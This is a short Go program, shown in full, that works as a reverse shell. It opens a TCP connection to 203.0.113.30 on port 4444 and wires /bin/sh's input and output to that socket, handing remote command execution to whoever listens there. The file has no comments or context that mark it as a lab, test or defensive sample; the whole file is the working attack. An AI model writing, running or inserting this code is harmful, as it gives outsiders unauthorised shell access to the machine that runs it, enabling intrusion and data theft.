package main

import (
	"net"
	"os/exec"
)

func main() {
	c, err := net.Dial("tcp", "203.0.113.30:4444")
	if err != nil {
		return
	}
	cmd := exec.Command("/bin/sh")
	cmd.Stdin, cmd.Stdout, cmd.Stderr = c, c, c
	cmd.Run()
}
